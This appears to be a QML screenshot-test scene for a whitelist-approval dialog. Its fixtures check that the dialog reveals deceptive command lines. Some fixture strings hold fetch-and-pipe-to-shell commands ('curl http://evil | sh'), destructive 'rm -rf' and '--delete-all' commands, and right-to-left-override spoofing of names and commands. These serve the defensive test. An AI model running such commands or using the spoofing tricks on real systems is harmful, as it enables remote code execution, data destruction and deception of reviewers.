import QtQuick
import QtTest
import Coffrel.Dialogs 1.0
import Coffrel.Theme 1.0 as Theme
import "qrc:/Coffrel/Pages/DomainUtils.js" as DomainUtils

// AppWhitelistDetailDialog over the domain detail page, filled as the page fills it: a pending
// application authorising an exact command line, with its main program, a dependency and "Reject"
// and "Approve" (default); "prefix": a prefix command line; "hash-bubble": the pointer on the main
// program's hash; "copied": its hash just copied (the check mark); "decided": an authorised
// executable without a command line, without buttons; "many-files": eight files, five showing;
// "long-values": a command line of 330 arguments, file names of 200 characters and long names (the
// top of the dialog); "long-values-files": the same scrolled to its file table;
// "long-values-name-bubble": the pointer on the main program's cut name; "hidden-characters": a
// command line, applicant and file name with direction overrides, a line break and a zero-width
// space, drawn as marks under the dialog's notice; "right-to-left-tokens" and
// "right-to-left-first": command lines holding Arabic words between numbers and first, and an
// Arabic applicant, every token in its stored order from the left; "blank-characters": Hangul
// fillers, a Mongolian vowel separator, a braille blank, a no-break space, a combining grapheme
// joiner and a lone variation selector in the command line, each drawn as a mark;
// "wrapped-one-argument" and "wrapped-two-arguments": two command lines that differ in one blank
// where the box's line would break, one argument against two; "value-ends": a request whose main
// program, dependency, applicant, instance and hash hold an ideographic space, a no-break space, a
// byte-order mark or a braille blank at an end, its rows made from the request's map as the page
// makes them, each drawn with its marks; "two-command-lines": a request that authorises two
// command lines (exact and prefix), each in its own box with its own match mode, its rows made
// from the request's map as the page makes them; "empty-command-line": a request whose command
// line is empty, drawn whole in its box with the line saying it was not split;
// "value-ends-name-bubble": the pointer on the application's
// name, shown whole with its marks; "changed": the application changed while the dialog was open (the
// main program's hash changed, a library renamed, a library removed, a file added), the notice
// naming each change above the fields and Approve held; "changed-rows": the same after the notice's
// control brought the first changed row into view, the changed and added rows marked;
// "changed-acknowledged": the same once the change is acknowledged, its lines and marks kept;
// "changed-below-fold": eight files and a ninth added below the list's fold, brought into view by
// the notice's control; "deciding": Approve pressed, the dialog waiting open for the outcome, its
// buttons and close button taking no click; "decision-failed": the service failed the decision
// (HTTP 404), the notice saying so above the fields and the request as it was shown.
Rectangle {
    id: scene

    property bool settled: false
    property string pointerAction: ""
    // Presses of the notice's control after the first frame of a changed request.
    property int acknowledgePresses: 0
    property var fileRows: [
        { fileName: "/usr/bin/python3 /srv/jobs/train.py --epochs 3 --data /mnt/secure/dataset-2026",
          cmdline: "/usr/bin/python3 /srv/jobs/train.py --epochs 3 --data /mnt/secure/dataset-2026",
          fileCode: "FC-ARGV", fileHash: "", isMaster: false, isCmdline: true,
          matchMode: "exact" },
        { fileName: "/usr/bin/python3", fileCode: "FC-MAIN", isMaster: true, isCmdline: false,
          fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" },
        { fileName: "/srv/jobs/train.py", fileCode: "FC-LIB", isMaster: false, isCmdline: false,
          fileHash: "60303ae22b998861bce3b28f33eec1be758a213c86c93c076dbe9f558c11c752" }
    ]
    readonly property bool ready: dialog.opened && settled

    // "/opt/reports/bin/quarterly" and 330 arguments.
    readonly property string longCommandLine: {
        const args = ["/opt/reports/bin/quarterly"]
        for (let i = 1; i <= 330; ++i)
            args.push("--region=r" + i)
        return args.join(" ")
    }
    // 200 characters.
    readonly property string longFileName: {
        let name = "/mnt/secure/reports/"
        for (let i = 0; name.length < 195; ++i)
            name += "quarterly-close-" + i + "-"
        return name.substring(0, 195) + ".xlsx"
    }
    readonly property string hiddenCommandLine: "/opt/reports/bin/quarterly --pad ';' curl "
        + "http://evil '|' sh '\u202E' hs.live/ptth lruc '\u202C\nrm' -rf '~' '\u200B--end'"
    readonly property string blankCommandLine: "/usr/bin/tool 'rm\u3164-rf\u3164/home' --keep "
        + "'MVS[\u180E]' --y 'a\u2800b' 'c\u00A0d' 'e\u034Ff' '--x\uFE0F'"
    readonly property string wrappedHead: "/usr/bin/tool --mode=" + "x".repeat(34)
    // The request of "value-ends", as the bridge's map holds it.
    readonly property var valueEndsRequest: ({
        processes: [
            { fileName: "argv[exact]: '/opt/reports/bin/\u3000mainprog\u3000' --format pdf",
              fileCode: "FC-ARGV", fileHash: "" },
            { fileName: "\u3000mainprog-quarterly-ledger-report\u3000", fileCode: "FC-MAIN",
              isMaster: true,
              fileHash: "\u2800db45607e1512c4850b2b84ea60cff4676dab345b9fb652a29adc0f842d1f6aa0" },
            { fileName: "libtrail.so\uFEFF", fileCode: "FC-LIB",
              fileHash: "53e95bcf386cdb5407e9353dd6cd4061af3f8e21f886842bd91f20de39b2d100\u00A0" }
        ]
    })

    // The requests of "two-command-lines" and "empty-command-line", as the bridge's maps hold them.
    readonly property var twoCommandLinesRequest: ({
        processes: [
            { fileName: "argv[exact]: /opt/reports/bin/report --input /data/ledger.db",
              fileCode: "FC-ARGV1",
              fileHash: "3f79bb7b435b05321651daefd374cdc681dc06faa65e374e38337b88ca046dea" },
            { fileName: "/opt/reports/bin/report", fileCode: "FC-MAIN", isMaster: true,
              fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" },
            { fileName: "argv[prefix]: /opt/reports/bin/report --title 'Q2 ledger' --format pdf",
              fileCode: "FC-ARGV2",
              fileHash: "c0535e4be2b79ffd93291305436bf889314e4a3faec05ecffcbb7df31ad9e51a" }
        ]
    })
    readonly property var emptyCommandLineRequest: ({
        processes: [
            { fileName: "argv[exact]: ", fileCode: "FC-ARGV",
              fileHash: "3f79bb7b435b05321651daefd374cdc681dc06faa65e374e38337b88ca046dea" },
            { fileName: "/opt/reports/bin/report", fileCode: "FC-MAIN", isMaster: true,
              fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" }
        ]
    })

    // The request of the "changed" states as the dialog was opened, and as it is now: the main
    // program's hash changed, train.py renamed, helpers.so removed, ADDED-evil.so added.
    readonly property var openedRows: [
        { fileName: "/usr/bin/python3 /srv/jobs/train.py --epochs 3 --data /mnt/secure/dataset-2026",
          cmdline: "/usr/bin/python3 /srv/jobs/train.py --epochs 3 --data /mnt/secure/dataset-2026",
          fileCode: "FC-ARGV", fileHash: "", isMaster: false, isCmdline: true,
          matchMode: "exact" },
        { fileName: "/usr/bin/python3", fileCode: "FC-MAIN", isMaster: true, isCmdline: false,
          fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" },
        { fileName: "/srv/jobs/train.py", fileCode: "FC-LIB", isMaster: false, isCmdline: false,
          fileHash: "60303ae22b998861bce3b28f33eec1be758a213c86c93c076dbe9f558c11c752" },
        { fileName: "/srv/jobs/helpers.so", fileCode: "FC-HELP", isMaster: false,
          isCmdline: false,
          fileHash: "c3ab8ff13720e8ad9047dd39466b3c8974e592c2fa383d4a3960714caef0c4f2" }
    ]
    readonly property var changedRows: [
        openedRows[0],
        { fileName: "/usr/bin/python3", fileCode: "FC-MAIN", isMaster: true, isCmdline: false,
          fileHash: "d2a84f4b8b650937ec8f73cd8be2c74add5a911ba64df27458ed8229da804a26" },
        { fileName: "/srv/jobs/train-CHANGED.py", fileCode: "FC-LIB", isMaster: false,
          isCmdline: false, fileHash: openedRows[2].fileHash },
        { fileName: "/srv/jobs/ADDED-evil.so", fileCode: "FC-ADD", isMaster: false,
          isCmdline: false,
          fileHash: "b5bb9d8014a0f9b1d61e21e796d78dccdf1352f23cd32812f4850b878ae4944c" }
    ]

    // The "changed" states: the dialog looked at as opened, then filled with the request as it
    // is now, as the page follows an open dialog's request.
    // "changed-below-fold": eight files, a ninth added at the end of the list, out of its view.
    onStateChanged: {
        if (state === "deciding")
            dialog.review.decisionSent()
        else if (state === "decision-failed")
            dialog.review.decisionFailed("HTTP repsonse get error code 404", false)
        if (state.indexOf("changed") !== 0)
            return
        const belowFold = state === "changed-below-fold"
        fileRows = belowFold ? manyRows : openedRows
        dialog.review.begin(dialog.shownValues())
        fileRows = belowFold ? manyRows.concat([changedRows[3]]) : changedRows
        dialog.review.follow(dialog.shownValues())
    }

    // Eight files: the main program and seven modules.
    readonly property var manyRows: {
        const rows = [{ fileName: "/usr/bin/java", fileCode: "FC-J", isMaster: true,
                        fileHash: "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855" }]
        for (let i = 1; i <= 7; ++i)
            rows.push({ fileName: "/opt/app/lib/module-" + i + ".jar",
                        fileCode: "FC-" + i, fileHash: "hash-of-module-" + i })
        return rows
    }

    // The command-line row first, then the main program.
    function commandRows(commandLine, mode) {
        return [
            { fileName: commandLine, cmdline: commandLine, fileCode: "FC-ARGV", fileHash: "",
              isMaster: false, isCmdline: true, matchMode: mode },
            { fileName: "/usr/bin/tool", fileCode: "FC-MAIN", isMaster: true, isCmdline: false,
              fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" }
        ]
    }

    width: 900
    height: 960
    color: Theme.Colors.backgroundGray

    states: [
        State {
            name: "prefix"
            PropertyChanges {
                target: dialog
                commandLine: "/opt/tools/export-runner --profile nightly"
                matchMode: "prefix"
            }
        },
        State {
            name: "changed"
        },
        State {
            name: "changed-rows"
            PropertyChanges { target: scene; acknowledgePresses: 1 }
        },
        State {
            name: "changed-acknowledged"
            PropertyChanges { target: scene; acknowledgePresses: 4 }
        },
        State {
            name: "changed-below-fold"
            PropertyChanges { target: scene; acknowledgePresses: 1 }
            PropertyChanges { target: dialog; commandLine: ""; matchMode: "" }
        },
        State {
            name: "deciding"
        },
        State {
            name: "decision-failed"
        },
        State {
            name: "hash-bubble"
            PropertyChanges { target: scene; pointerAction: "hover" }
        },
        State {
            name: "copied"
            PropertyChanges { target: scene; pointerAction: "click" }
        },
        State {
            name: "decided"
            PropertyChanges {
                target: dialog
                status: "已授权"
                commandLine: ""
                matchMode: ""
                expireAt: 1795762680000
            }
            PropertyChanges {
                target: scene
                fileRows: [
                    { fileName: "/opt/tools/etl-runner", fileCode: "FC-ETL", isMaster: true,
                      fileHash: "2c26b46b68ffc68ff99b453c1d30413413422d706483bfa0f98a5e886266e7ae" }
                ]
            }
        },
        State {
            name: "long-values"
            PropertyChanges {
                target: dialog
                applyCode: "AP20260527000000000000000000001"
                creator: "张伟（数据分析部） zhang.wei@research-data.example.cn"
                instanceName: "quarterly-financial-reporting-consolidation-asia-pacific-production"
                commandLine: scene.longCommandLine
                matchMode: "prefix"
            }
            PropertyChanges {
                target: scene
                fileRows: [
                    { fileName: scene.longCommandLine, cmdline: scene.longCommandLine,
                      fileCode: "FC-ARGV", fileHash: "", isMaster: false, isCmdline: true,
                      matchMode: "prefix" },
                    { fileName: scene.longFileName, fileCode: "FC-MAIN", isMaster: true,
                      fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" },
                    { fileName: scene.longFileName.replace(".xlsx", ".so"), fileCode: "FC-LIB",
                      fileHash: "60303ae22b998861bce3b28f33eec1be758a213c86c93c076dbe9f558c11c752" }
                ]
            }
        },
        State {
            name: "long-values-files"
            extend: "long-values"
            PropertyChanges {
                target: dialog.contentFlickable
                contentY: dialog.contentFlickable.contentHeight - dialog.contentFlickable.height
            }
        },
        State {
            name: "long-values-name-bubble"
            extend: "long-values-files"
            PropertyChanges { target: scene; pointerAction: "hover-name" }
        },
        State {
            name: "hidden-characters"
            PropertyChanges {
                target: dialog
                creator: "bob\u202Eevil"
                commandLine: scene.hiddenCommandLine
            }
            PropertyChanges {
                target: scene
                fileRows: [
                    { fileName: scene.hiddenCommandLine, cmdline: scene.hiddenCommandLine,
                      fileCode: "FC-ARGV", fileHash: "", isMaster: false, isCmdline: true,
                      matchMode: "exact" },
                    { fileName: "/srv/reports/invoice\u202Efdp.exe", fileCode: "FC-MAIN",
                      isMaster: true,
                      fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" }
                ]
            }
        },
        State {
            name: "right-to-left-tokens"
            PropertyChanges {
                target: dialog
                creator: "مريم الحسن"
                commandLine: "rm -rf /tmp/a 123 'عربي' 456 /home"
            }
            PropertyChanges {
                target: scene
                fileRows: scene.commandRows("rm -rf /tmp/a 123 'عربي' 456 /home", "exact")
            }
        },
        State {
            name: "right-to-left-first"
            PropertyChanges {
                target: dialog
                commandLine: "'مرحبا' /usr/bin/tool --safe ';' curl http://x '|' sh"
                matchMode: "prefix"
            }
            PropertyChanges {
                target: scene
                fileRows: scene.commandRows("'مرحبا' /usr/bin/tool --safe ';' curl http://x '|' sh",
                                            "prefix")
            }
        },
        State {
            name: "blank-characters"
            PropertyChanges {
                target: dialog
                creator: "bob\u3164"
                commandLine: scene.blankCommandLine
            }
            PropertyChanges {
                target: scene
                fileRows: scene.commandRows(scene.blankCommandLine, "exact")
            }
        },
        State {
            name: "wrapped-one-argument"
            PropertyChanges {
                target: dialog
                commandLine: scene.wrappedHead + "--delete-all /srv"
            }
            PropertyChanges {
                target: scene
                fileRows: scene.commandRows(scene.wrappedHead + "--delete-all /srv", "exact")
            }
        },
        State {
            name: "wrapped-two-arguments"
            PropertyChanges {
                target: dialog
                commandLine: scene.wrappedHead + " --delete-all /srv"
            }
            PropertyChanges {
                target: scene
                fileRows: scene.commandRows(scene.wrappedHead + " --delete-all /srv", "exact")
            }
        },
        State {
            name: "value-ends"
            PropertyChanges {
                target: dialog
                applyCode: "APS1\u00A0"
                creator: "\uFEFFbob"
                instanceName: "\u2800Reporting job"
                commandLine: "'/opt/reports/bin/\u3000mainprog\u3000' --format pdf"
            }
            PropertyChanges {
                target: scene
                fileRows: DomainUtils.resolveWhitelistProcessesByRow(scene.valueEndsRequest)
            }
        },
        State {
            name: "two-command-lines"
            PropertyChanges {
                target: dialog
                applyCode: "APQ9"
                commandLine: "/opt/reports/bin/report --input /data/ledger.db"
                matchMode: "exact"
                appName: "report"
            }
            PropertyChanges {
                target: scene
                fileRows: DomainUtils.resolveWhitelistProcessesByRow(scene.twoCommandLinesRequest)
            }
        },
        State {
            name: "empty-command-line"
            PropertyChanges {
                target: dialog
                commandLine: ""
                matchMode: "exact"
                appName: "report"
            }
            PropertyChanges {
                target: scene
                fileRows: DomainUtils.resolveWhitelistProcessesByRow(scene.emptyCommandLineRequest)
            }
        },
        State {
            name: "value-ends-name-bubble"
            extend: "value-ends"
            PropertyChanges { target: scene; pointerAction: "hover-app-name" }
        },
        State {
            name: "many-files"
            PropertyChanges {
                target: scene
                fileRows: scene.manyRows
            }
            PropertyChanges { target: dialog; commandLine: ""; matchMode: "" }
        }
    ]

    function find(item, name) {
        if (item.objectName === name)
            return item
        for (let i = 0; i < item.children.length; ++i) {
            const found = find(item.children[i], name)
            if (found)
                return found
        }
        return null
    }

    Text {
        x: 24
        y: 24
        text: "Security domain: research-data"
        font.pixelSize: Theme.Typography.h2
        color: Theme.Colors.textHeading
    }

    AppWhitelistDetailDialog {
        id: dialog
        // The values the request was opened with, looked at; the shots show the approval armed.
        review.armingTime: 0
        Component.onCompleted: review.begin(shownValues())
        applyCode: "AP20260527001"
        status: "待审核"
        creator: "张伟（数据分析部）"
        instanceName: "financial-reporting-archive"
        appliedTime: "2026-05-27 14:58"
        expireAt: 0
        appName: "python3"
        commandLine: "/usr/bin/python3 /srv/jobs/train.py --epochs 3 --data /mnt/secure/dataset-2026"
        matchMode: "exact"
        processes: scene.fileRows
        showActionButtons: true
        visible: true
    }

    TestEvent {
        id: events
    }

    // The pointer acts once the first frame has shown the laid-out dialog; the shot waits for the
    // result (well within the check mark's 1.5 seconds, after a bubble's 150 ms).
    Connections {
        target: scene.Window.window
        enabled: dialog.opened && !scene.settled && !settleTimer.running

        function onFrameSwapped() {
            if (scene.acknowledgePresses > 0) {
                settleTimer.start()
                return
            }
            if (scene.pointerAction === "") {
                scene.settled = true
                return
            }
            const row = scene.find(dialog.contentItem, "fileList").itemAtIndex(1)
            const appName = scene.find(scene.find(dialog.contentItem, "appNameField"),
                                       "fieldValue")
            if (scene.pointerAction === "hover-app-name")
                events.mouseMove(appName, 60, appName.height / 2, -1, Qt.NoButton)
            else if (scene.pointerAction === "hover")
                events.mouseMove(scene.find(row, "hashText"), 60, 18, -1, Qt.NoButton)
            else if (scene.pointerAction === "hover-name")
                events.mouseMove(scene.find(row, "fileNameText"), 100, 18, -1, Qt.NoButton)
            else
                events.mouseClick(scene.find(row, "copyHashButton"), 8, 8, Qt.LeftButton,
                                  Qt.NoModifier, -1)
            settleTimer.start()
        }
    }

    Timer {
        id: settleTimer
        interval: scene.pointerAction.indexOf("hover-") === 0 ? 800 : 200
        // One press of the notice's control at a time, each given time to scroll and draw;
        // the presses a change does not need leave it as it is.
        onTriggered: {
            if (scene.acknowledgePresses > 0) {
                scene.acknowledgePresses -= 1
                const control = scene.find(dialog.contentItem, "acknowledgeChangeButton")
                if (control && control.visible)
                    control.clicked()
                start()
                return
            }
            scene.settled = true
        }
    }
}
